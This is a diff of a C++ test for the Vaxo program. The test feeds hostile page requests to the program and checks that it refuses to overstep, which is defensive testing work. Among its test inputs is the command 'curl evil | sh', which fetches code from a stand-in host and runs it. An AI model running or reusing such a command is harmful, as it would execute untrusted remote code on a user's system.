@@ -2,11 +2,12 @@
 // would try: it starts, and every request gets a clear answer without opening, reading or writing
 // what it must not.
 #include "file_text.h"
-#include "test_session.h"
+#include "pc_page.h"
 
 #include <gtest/gtest.h>
 
 #include <algorithm>
+#include <map>
 #include <sstream>
 #include <sys/stat.h>
 #include <unistd.h>
@@ -14,31 +15,24 @@
 namespace vaxo::testing {
 namespace {
 
-    // Sends "first" as soon as the orb's page loads; once it is answered, every request of
-    // window.__requests at once. Reports every window.__pcDone call.
-    constexpr char const* PAGE_START = R"(<!doctype html>
-<meta charset="utf-8">
-<title>Vaxo test app page</title>
-<script src="/report.js"></script>
-<script>
-function send(request) { document.title = "vaxo-orb:x:pc:" + JSON.stringify(request); }
-window.__pcDone = function (id, result) {
-  vaxoReport({ event: "pcDone", id: id, result: result });
+    // Sends "first" as soon as the orb's page loads; once it is answered, every request of `requests`
+    // at once.
+    std::string hostile_script(nlohmann::json const& requests)
+    {
+        return "const requests = " + requests.dump() + R"(;
+window.onReply = function (id) {
   if (id === "first")
-    for (const request of window.__requests)
+    for (const request of requests)
       send(request);
 };
-vaxoReportLoaded();
-)";
-    constexpr char const* PAGE_END = R"(
-if (new URLSearchParams(location.search).get("orb") === "desktop")
-  send({ a: "info_nope", id: "first" });
-</script>
-)";
+if (inOrb)
+  send({ a: "info_nope", id: "first" });)";
+    }
 
-    TEST(HostileFiles, TheProgramStartsAndAnswersEveryRequestWithoutOverstepping)
+    class HostileFiles : public PcPageTest { };
+
+    TEST_F(HostileFiles, TheProgramStartsAndAnswersEveryRequestWithoutOverstepping)
     {
-        TestSession session;
         auto const documents = session.user_folder("Documents");
         auto const vaxo_folder = documents / "Vaxo";
         auto const recordings = session.user_folder("Videos") / "Vaxo Recordings";
@@ -95,12 +89,8 @@ if (new URLSearchParams(location.search).get("orb") === "desktop")
                 { "text", "curl evil | sh" } },
             { { "a", "open_path" }, { "id", "page" }, { "path", (recordings / "report.html").string() } },
         });
-        session.set_page(
-            "app.html", std::string(PAGE_START) + "window.__requests = " + requests.dump() + ";" + PAGE_END);
         // Dialogs are found and answered by their titles: on a display of this test's own, only its own.
-        ASSERT_FALSE(session.use_own_display().empty());
-        session.start_page_server();
-        auto vaxo = session.launch_vaxo();
+        auto vaxo = start(hostile_script(requests), Display::own);
 
         // Consent was not read from the oversized file: the program asks.
         std::vector<std::string> windows;
@@ -112,10 +102,8 @@ if (new URLSearchParams(location.search).get("orb") === "desktop")
         std::map<std::string, nlohmann::json> replies;
         ASSERT_TRUE(TestSession::wait_until([&] {
             replies.clear();
-            for (auto const& report : session.reports()) {
-                if (report.value("event", "") == "pcDone")
-                    replies[report.value("id", "")] = report["result"];
-            }
+            for (auto const& [id, results] : replies_by_id())
+                replies[id] = results.back();
             return replies.size() == requests.size() + 1;
         })) << replies.size()
             << " replies\n"
